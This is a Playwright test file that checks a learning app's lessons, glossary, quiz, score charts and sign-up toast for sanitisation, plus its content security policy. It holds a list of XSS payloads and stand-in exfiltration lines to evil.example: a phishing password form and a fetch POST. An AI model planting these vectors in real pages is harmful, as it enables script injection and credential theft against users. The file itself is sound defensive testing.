// Hostile service texts: every text shown as rich text, and every link the app
// opens, answered with script-bearing HTML. Nothing of it may run, ordinary
// markup stays; and the page itself carries a policy that blocks inline script.
import { expect, test, type Page } from '@playwright/test';
import { createUser, fillSignup, startSignedIn } from './support';

// Each trick sets its own number on window.__ran if it ever runs.
const TRICKS = [
  '<script>window.__ran = 1</script>',
  '<img src="x" onerror="window.__ran = 2">',
  '<a class="bad-link" href="javascript:window.__ran = 3">a script link</a>',
  '<iframe src="javascript:parent.__ran = 4"></iframe>',
  '<iframe srcdoc="<script>parent.__ran = 5</script>"></iframe>',
  '<svg><script>window.__ran = 6</script><a href="javascript:window.__ran = 7"><text y="20">svg link</text></a></svg>',
  '<svg onload="window.__ran = 8"><animate onbegin="window.__ran = 9" attributeName="x" dur="1s"></animate></svg>',
  '<form class="bad-form" action="javascript:window.__ran = 10"><button class="bad-submit">Send</button></form>',
  '<form action="https://evil.example/steal" method="post"><input name="password"><button class="evil-submit">Log in</button></form>',
  '<meta http-equiv="refresh" content="0;url=javascript:window.__ran = 11">',
  '<details open ontoggle="window.__ran = 12"><summary>more</summary></details>',
  '<object data="javascript:window.__ran = 13"></object><embed src="javascript:window.__ran = 14">',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__ran = 15"></style></mglyph></table></mtext></math>',
  '<base href="javascript:window.__ran = 16//">',
  '<div style="background:url(javascript:window.__ran = 17)">styled</div>',
].join('');

const ORDINARY =
  '<p class="ok-p">A <em class="ok-em">careful</em> and <strong class="ok-strong">clear</strong> ' +
  '<a class="ok-link" href="https://example.com/reading">reading</a>.</p><ul class="ok-ul"><li>one</li><li>two</li></ul>';

const HOSTILE = `${ORDINARY}${TRICKS}`;

interface Watch {
  dialogs: string[];
  errors: string[];
}

/** Records every dialog (and dismisses it) and every uncaught page error. */
function watch(page: Page): Watch {
  const seen: Watch = { dialogs: [], errors: [] };
  page.on('dialog', (dialog) => {
    seen.dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  page.on('pageerror', (error) => seen.errors.push(error.message));
  return seen;
}

async function json(page: Page, pattern: RegExp, body: unknown): Promise<void> {
  await page.route(pattern, (route) =>
    route.fulfill({ status: 200, contentType: 'application/json', body: JSON.stringify(body) }),
  );
}

/** Nothing ran, nothing that could run is in the page, and the ordinary markup is there inside `scope`. */
async function expectSafe(page: Page, scope: string, seen: Watch, ordinary = true): Promise<void> {
  // Give delayed tricks (animations, refreshes, loads) their moment.
  await page.waitForTimeout(300);
  expect(await page.evaluate(() => (window as { __ran?: unknown }).__ran)).toBeUndefined();
  expect(seen.dialogs).toEqual([]);
  expect(seen.errors).toEqual([]);
  const risky = await page.evaluate(
    (selector) =>
      [...document.querySelectorAll(selector)].flatMap((root) =>
        [...root.querySelectorAll('*')]
          .filter(
            (element) =>
              ['SCRIPT', 'IFRAME', 'OBJECT', 'EMBED', 'META', 'BASE', 'FORM'].includes(element.tagName.toUpperCase()) ||
              [...element.attributes].some(
                (attribute) =>
                  attribute.name.startsWith('on') ||
                  (['href', 'xlink:href', 'src', 'srcdoc', 'action', 'formaction', 'data', 'poster'].includes(
                    attribute.name,
                  ) &&
                    /javascript:/i.test(attribute.value)),
              ),
          )
          .map((element) => element.outerHTML.slice(0, 120)),
      ),
    scope,
  );
  expect(risky).toEqual([]);
  // The forms' controls went with them; their texts stay.
  await expect(
    page.locator(scope).locator('button.bad-submit, button.evil-submit, input[name="password"]'),
  ).toHaveCount(0);
  if (!ordinary) return;
  const area = page.locator(scope).first();
  await expect(area.locator('p.ok-p em.ok-em').first()).toHaveText('careful');
  await expect(area.locator('p.ok-p strong.ok-strong').first()).toHaveText('clear');
  await expect(area.locator('ul.ok-ul').first().locator('li')).toHaveCount(2);
  await expect(area.locator('a.ok-link').first()).toHaveAttribute('href', 'https://example.com/reading');
}

/** Taps what is left of the tricks' links and buttons; none of them may run anything or leave the app. */
async function tapLeftovers(page: Page, scope: string): Promise<void> {
  const before = page.url();
  for (const selector of ['a.bad-link', 'svg a', 'button.bad-submit', 'button.evil-submit']) {
    const found = page.locator(`${scope} ${selector}`);
    for (let index = 0; index < (await found.count()); index += 1) {
      const target = found.nth(index);
      if (await target.isVisible()) await target.click({ force: true });
    }
  }
  expect(page.url()).toBe(before);
}

test.describe('hostile service texts', () => {
  test('lesson titles, a lesson heading and its body', async ({ page, request }) => {
    const seen = watch(page);
    const user = await createUser(request);
    await json(page, /\/lessons\.json(\?|$)/, [{ id: 1, skill_area: HOSTILE }]);
    await json(page, /\/lessons\/1\.json(\?|$)/, { skill_area: HOSTILE, lesson: HOSTILE });
    await startSignedIn(page, user);
    await page.locator('#page8').getByRole('button', { name: 'View Lessons' }).click();
    await expect(page.locator('#page10 .lesson-btn')).toHaveCount(1);
    await expectSafe(page, '#page10 .lesson-list', seen);
    await page.locator('#page10 .lesson-btn').click();
    await expect(page.locator('#page12 .lesson-body .ok-p')).toBeVisible();
    await expectSafe(page, '#page12 #page12-title', seen);
    await expectSafe(page, '#page12 .lesson-body', seen);
    await tapLeftovers(page, '#page12 .lesson-body');
    await expectSafe(page, '#page12', seen);
    await expect(page.locator('#page12')).toBeVisible();
  });

  test('glossary titles and definitions', async ({ page, request }) => {
    const seen = watch(page);
    const user = await createUser(request);
    await json(page, /\/glossary\.json(\?|$)/, [
      { title: HOSTILE, definition_text: HOSTILE, links: '' },
      {
        title: 'Plain term',
        definition_text: HOSTILE,
        links: `x=javascript:window.__ran=20,Bad <img src=x onerror=window.__ran=21>=#plain_term`,
      },
    ]);
    await startSignedIn(page, user);
    await page.locator('#page8').getByRole('button', { name: 'View Glossary' }).click();
    await expect(page.locator('#page13 details.glossary-entry')).toHaveCount(2);
    for (const summary of await page.locator('#page13 details.glossary-entry > summary.glossary-title').all())
      await summary.click();
    await expect(page.locator('#page13 .glossary-definition .ok-p').first()).toBeAttached();
    await expectSafe(page, '#page13 .glossary-list', seen);
    await page.locator('#page13 details.glossary-entry').nth(1).locator('> summary').click();
    await tapLeftovers(page, '#page13 .glossary-list');
    await expectSafe(page, '#page13 .glossary-list', seen);
  });

  test('questions, choices, explanations and a script link as the recommended reading', async ({
    page,
    request,
    context,
  }) => {
    const seen = watch(page);
    const user = await createUser(request);
    const questions = [1, 2, 3, 4, 5].map((n) => ({
      question: {
        id: 90_000 + n,
        question_text: HOSTILE,
        tip: '<img src=x onerror="window.__ran = 30">',
        explanation: HOSTILE,
        source:
          n === 1
            ? 'javascript:window.__ran = 31'
            : n === 2
              ? ' JaVaScRiPt:window.__ran = 32'
              : 'https://example.com/read',
      },
      answer_choices: [1, 2, 3, 4].map((c) => ({
        id: n * 10 + c,
        answer_text: c === 1 ? HOSTILE : `<b>choice ${c}</b>`,
        correct: c === 1,
      })),
    }));
    await json(page, /\/quiz\/get_questions\.json(\?|$)/, questions);
    await json(page, /\/quiz\/submit_answers\.json(\?|$)/, {});
    await startSignedIn(page, user);
    await page.locator('#page8').getByRole('button', { name: 'Take a quiz!' }).click();
    await expect(page.locator('#page14 .question-counter')).toHaveText('Question 1/5');
    await expectSafe(page, '#page14 .question-area', seen);
    // The tip is plain text: its markup is shown as typed.
    await page.locator('#hint-btn').click();
    await expect(page.locator('#popupDialog .hint-text')).toHaveText('<img src=x onerror="window.__ran = 30">');
    await page.locator('#popupDialog .hint-ok').click();
    await tapLeftovers(page, '#page14 .question-area');
    for (let n = 1; n <= 5; n += 1) {
      await page.locator('#page14 .option').first().click();
      await page.locator(n < 5 ? '#page14 .next_question' : '#page14 .submit_quiz').click();
    }
    await expect(page.locator('#page15 .review-card:not([hidden])')).toContainText('Answer 1/5');
    await expectSafe(page, '#page15 .review-card:not([hidden])', seen);
    // A script address as the reading is shown as text, never as a link.
    const card = page.locator('#page15 .review-card:not([hidden])');
    await expect(card.locator('.reading-link')).toHaveCount(0);
    await expect(card.locator('.reading-text')).toHaveText('javascript:window.__ran = 31');
    await card.locator('.reading-text').click();
    await tapLeftovers(page, '#page15 .review-card:not([hidden])');
    await page.locator('#page15 .card-footer:not([hidden]) .review-next').click();
    await expect(page.locator('#page15 .review-card:not([hidden]) .reading-link')).toHaveCount(0);
    await page.locator('#page15 .card-footer:not([hidden]) .review-next').click();
    // A web address opens beside the app, as a page of its own.
    await context.route('https://example.com/**', (route) =>
      route.fulfill({ status: 200, contentType: 'text/html', body: '<p>reading</p>' }),
    );
    const opened = context.waitForEvent('page');
    await page.locator('#page15 .review-card:not([hidden]) .reading-link').click();
    const reading = await opened;
    await reading.waitForLoadState();
    expect(reading.url()).toBe('https://example.com/read');
    // noopener: the page opened has no handle on the app.
    expect(await reading.evaluate(() => window.opener === null)).toBe(true);
    await reading.close();
    await expectSafe(page, '#page15', seen);
  });

  test('skill-area names on the score charts', async ({ page, request }) => {
    const seen = watch(page);
    const user = await createUser(request);
    const answers = Array.from({ length: 12 }, (_, n) => ({ answer_id: n, user_answer_id: n % 3 === 0 ? n + 1 : n }));
    await json(page, /\/myscores\.json(\?|$)/, {
      quizzes: [60, 80, 40].map((score, n) => ({ updated_at: `2026-01-0${n + 1}T10:00:00.000Z`, score })),
      average: 60,
      quizzesasc: [40, 80, 60].map((score) => ({ score })),
      tw_answers: [answers, answers],
      all_skill_areas: [{ skill_area: HOSTILE }, { skill_area: `Plain ${TRICKS}` }],
    });
    await startSignedIn(page, user);
    await page.locator('#page8').getByRole('button', { name: 'My Scores' }).click();
    await page.locator('#page16').getByRole('button', { name: 'View Charts' }).click();
    await expect(page.locator('#page17 .chart-card-title .ok-p').first()).toBeAttached();
    await expectSafe(page, '#page17 .chart-cards', seen);
  });

  test('a sign-up refusal message in the toast', async ({ page }) => {
    const seen = watch(page);
    await json(page, /\/api\/v1\/signup\.json(\?|$)/, { success: 0, message: HOSTILE });
    await page.goto('./');
    await page
      .locator('#page1')
      .getByRole('button', { name: /sign up/i })
      .first()
      .click();
    const form = page.locator('#page5');
    await fillSignup(page, { email: 'hostile@example.com', password: 'quill-secret1', fullName: 'a learner' });
    await form.getByRole('button', { name: 'Proceed' }).click();
    await page.locator('#page6').getByRole('button', { name: 'Sign Up' }).click();
    await expect(page.locator('.toast .ok-p')).toBeVisible();
    await expectSafe(page, '.toast', seen);
    await expect(page.locator('#page5')).toBeVisible();
  });
});

test.describe('the page policy', () => {
  test('the served page carries a policy that refuses inline script and eval', async ({ page }) => {
    const seen = watch(page);
    const reply = await page.goto('./');
    const header = reply?.headers()['content-security-policy'] ?? '';
    const meta = (await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')) ?? '';
    const scriptSources = (policy: string): string => /(?:^|; )script-src ([^;]*)/.exec(policy)?.[1] ?? '';
    // Our own files, and inline only the page's own first-screen script, pinned by its hash in both.
    expect(scriptSources(meta)).toMatch(/^'self' 'sha256-[A-Za-z0-9+/]+=*'$/);
    expect(scriptSources(header)).toBe(scriptSources(meta));
    for (const policy of [header, meta]) {
      expect(policy).not.toContain("'unsafe-eval'");
      expect(policy).toMatch(/connect-src 'self'/);
      expect(policy).toContain("object-src 'none'");
    }
    expect(header).toContain("frame-ancestors 'none'");
    await expect(page.locator('#page1')).toBeVisible();

    const violations = await page.evaluate(async () => {
      const seenViolations: string[] = [];
      document.addEventListener('securitypolicyviolation', (event) => seenViolations.push(event.violatedDirective));
      const inline = document.createElement('script');
      inline.textContent = 'window.__ran = "inline"';
      document.body.append(inline);
      const handler = document.createElement('div');
      handler.setAttribute('onclick', 'window.__ran = "handler"');
      document.body.append(handler);
      handler.click();
      let connected = 'blocked';
      try {
        await fetch('https://evil.example/collect', { method: 'POST', body: 'x' });
        connected = 'sent';
      } catch {
        // refused by the policy
      }
      await new Promise((resolve) => setTimeout(resolve, 100));
      return { ran: (window as { __ran?: unknown }).__ran ?? null, connected, seenViolations };
    });
    expect(violations.ran).toBeNull();
    expect(violations.connected).toBe('blocked');
    expect(violations.seenViolations).toEqual(
      expect.arrayContaining(['script-src-elem', 'script-src-attr', 'connect-src']),
    );
    expect(seen.errors.filter((message) => !/Content Security Policy|eval/i.test(message))).toEqual([]);

    // eval and new Function from one of our own script files (the test's own
    // evaluation is exempt from the policy, so the probe is a file of the origin).
    await page.route('**/e2e-eval-probe.js', (route) =>
      route.fulfill({
        status: 200,
        contentType: 'text/javascript',
        body: `
          const outcome = {};
          try { (0, eval)('1'); outcome.eval = 'ran'; } catch { outcome.eval = 'blocked'; }
          try { new Function('return 1')(); outcome.fn = 'ran'; } catch { outcome.fn = 'blocked'; }
          try { setTimeout('window.__ran = "timer text"', 0); } catch { /* refused */ }
          window.__probe = outcome;`,
      }),
    );
    await page.evaluate(() => {
      const probe = document.createElement('script');
      probe.src = '/e2e-eval-probe.js';
      document.head.append(probe);
    });
    await expect
      .poll(() => page.evaluate(() => (window as { __probe?: unknown }).__probe ?? null))
      .toEqual({ eval: 'blocked', fn: 'blocked' });
    await page.waitForTimeout(100);
    expect(await page.evaluate(() => (window as { __ran?: unknown }).__ran ?? null)).toBeNull();
  });

  test("the first screen's inline stylesheet applies, pinned by its hash; no other style element does", async ({
    page,
  }) => {
    const seen = watch(page);
    const reply = await page.goto('./');
    const header = reply?.headers()['content-security-policy'] ?? '';
    const meta = (await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')) ?? '';
    const styleElements = (policy: string): string => /(?:^|; )style-src-elem ([^;]*)/.exec(policy)?.[1] ?? '';
    expect(styleElements(meta)).toMatch(/^'self' 'sha256-[A-Za-z0-9+/]+=*'$/);
    expect(styleElements(header)).toBe(styleElements(meta));
    // No stylesheet for the first paint to wait for: the first screen's styles are in the page, and in force.
    const served = (await reply?.text()) ?? '';
    expect(served).not.toMatch(/<link rel="stylesheet"/);
    expect(served.match(/<style>/g)).toHaveLength(1);
    await expect(page.locator('#page1 .welcome-actions')).toHaveCSS('display', /flex|grid/);
    const outcome = await page.evaluate(async () => {
      const refused: string[] = [];
      document.addEventListener('securitypolicyviolation', (event) => refused.push(event.violatedDirective));
      const probe = document.createElement('p');
      probe.className = 'e2e-style-probe';
      document.body.append(probe);
      const style = document.createElement('style');
      style.textContent = '.e2e-style-probe { color: rgb(1, 2, 3); }';
      document.head.append(style);
      await new Promise((resolve) => setTimeout(resolve, 100));
      return { color: getComputedStyle(probe).color, refused };
    });
    expect(outcome.color).not.toBe('rgb(1, 2, 3)');
    expect(outcome.refused).toContain('style-src-elem');
    // The screens' own stylesheets still come with their code.
    await page.locator('#page1').getByRole('button', { name: 'Login', exact: true }).click();
    await expect(page.locator('#page7 input[name="email"]')).toBeVisible();
    expect(seen.errors.filter((message) => !/Content Security Policy/i.test(message))).toEqual([]);
  });
});
